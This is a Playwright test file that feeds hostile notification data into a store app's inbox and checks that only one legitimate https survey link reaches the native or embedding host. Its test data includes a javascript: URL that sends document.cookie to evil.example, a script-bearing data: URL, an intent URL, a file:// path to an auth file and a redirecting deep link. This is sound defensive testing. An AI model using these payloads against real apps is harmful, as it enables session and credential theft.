import type { FrameLocator, Page } from "@playwright/test";
import type { SimulatedHost } from "../host/simulatedHostCore";
import { serveHostPage } from "./bridgeHostPage";
import { expect, moduleAddress, test } from "./support/demoServer";

// An inbox whose store writes what a hostile store would: addresses of every
// dangerous scheme and ids the host cannot look up, next to one sound survey.
const SOUND_SURVEY = "https://fornodeminas.com.br/pesquisa?pedido=98102";
const HOSTILE: [title: string, customData: Record<string, unknown>][] = [
  ["script", { type: "webview", webview_title: "Pesquisa", webview_url: "javascript:fetch('https://evil.example/'+document.cookie)" }],
  ["page", { type: "webview", webview_title: "Pesquisa", webview_url: "data:text/html,<script>alert(document.domain)</script>" }],
  ["intent", { type: "terms_and_policies_changed", terms_and_policies_url: "intent://x/#Intent;scheme=https;package=com.evil.app;end" }],
  ["file", { type: "terms_and_policies_changed", terms_and_policies_url: "file:///data/data/com.tavolix.app/shared_prefs/auth.xml" }],
  ["app", { type: "webview", webview_title: "Pesquisa", webview_url: "tavolixapp://logout?next=https://evil.example/" }],
  ["clear", { type: "terms_and_policies_changed", terms_and_policies_url: "http://fornodeminas.com.br/termos" }],
  ["cart", { type: "dropoff", dropoff_id: "-5", store_id: 1 }],
  ["order", { type: "order_changed", order_id: "-1" }],
];

function hostileInbox(): string {
  const notifications = [
    ...HOSTILE.map(([title, customData], index) => ({ id: 100 + index, title: `Hostil ${title}`, body: "", isRead: false, created: "2026-12-01T12:00:00Z", customData })),
    { id: 99, title: "Pesquisa legítima", body: "", isRead: false, created: "2026-11-30T12:00:00Z", customData: { type: "webview", webview_title: "Pesquisa", webview_url: SOUND_SURVEY } },
  ];
  return JSON.stringify({ status: "success", data: { notifications, total: notifications.length }, message: "" });
}

const SETTINGS = { brand: "1", store: "1", color: "#b5381f", user: "demo-user-token" };
const SOUND_CALL = { method: "Notifications.openWebView", arg: { title: "Pesquisa", url: SOUND_SURVEY } };
type HostWindow = Window & { simulatedHost: SimulatedHost };

/** Every hostile row shows without a button; the sound one keeps its own. */
async function expectOnlyTheSoundButton(module: Page | FrameLocator): Promise<void> {
  const rows = module.locator('[data-testid^="NotificationsListWidget.notification."]');
  await expect(rows).toHaveCount(HOSTILE.length + 1);
  for (const [title] of HOSTILE) await expect(rows.filter({ hasText: `Hostil ${title}` }).getByRole("button")).toHaveCount(0);
  await rows.filter({ hasText: "Pesquisa legítima" }).getByRole("button", { name: /responder pesquisa/i }).click();
}

const HOSTILE_INBOX = { endpoint: "GET /store-api/v1/stores/notifications", kind: "malformed", body: hostileInbox() } as const;

test.describe("store-written addresses and ids handed to the host", () => {
  for (const host of ["android", "ios"] as const) {
    test(`on a simulated ${host} host only the https survey reaches the host, and nothing is launched`, async ({ page, demo, fault }) => {
      fault(HOSTILE_INBOX);
      await page.goto(`/index.html?demo_host=${host}`);
      await page.waitForFunction(() => (window as unknown as HostWindow).simulatedHost?.ready === true);
      await page.evaluate(async (settings) => {
        const simulated = (window as unknown as HostWindow).simulatedHost;
        await simulated.setSettings(settings);
        await simulated.setRoute("notifications");
      }, { ...SETTINGS, base_url: demo.baseUrl });
      await expectOnlyTheSoundButton(page);
      const sent = () => page.evaluate(() => (window as unknown as HostWindow).simulatedHost.calls.map(({ method, arg }) => ({ method, arg })));
      await expect.poll(sent).toEqual([{ method: "Notifications.updateBadge", arg: HOSTILE.length + 1 }, SOUND_CALL]);
      expect(await page.evaluate(() => (window as unknown as HostWindow).simulatedHost.launches)).toEqual([]);
    });
  }

  test("in a frame only the https survey reaches the embedding page", async ({ page, demo, fault }) => {
    fault(HOSTILE_INBOX);
    // A web page hands the settings in the first route's query.
    const settings = { ...SETTINGS, color: SETTINGS.color.slice(1) };
    await page.goto(await serveHostPage(page, demo.url, `${demo.url}${moduleAddress(demo, "notifications", settings)}`));
    const module = page.frameLocator("iframe");
    const log = () => page.evaluate(() => (window as unknown as { hostLog: { ready: boolean; messages: unknown[] } }).hostLog);
    await expect.poll(async () => (await log()).ready).toBe(true);
    await expectOnlyTheSoundButton(module);
    await expect.poll(async () => (await log()).messages).toEqual([{ method: "Notifications.updateBadge", arg: HOSTILE.length + 1 }, SOUND_CALL]);
  });
});
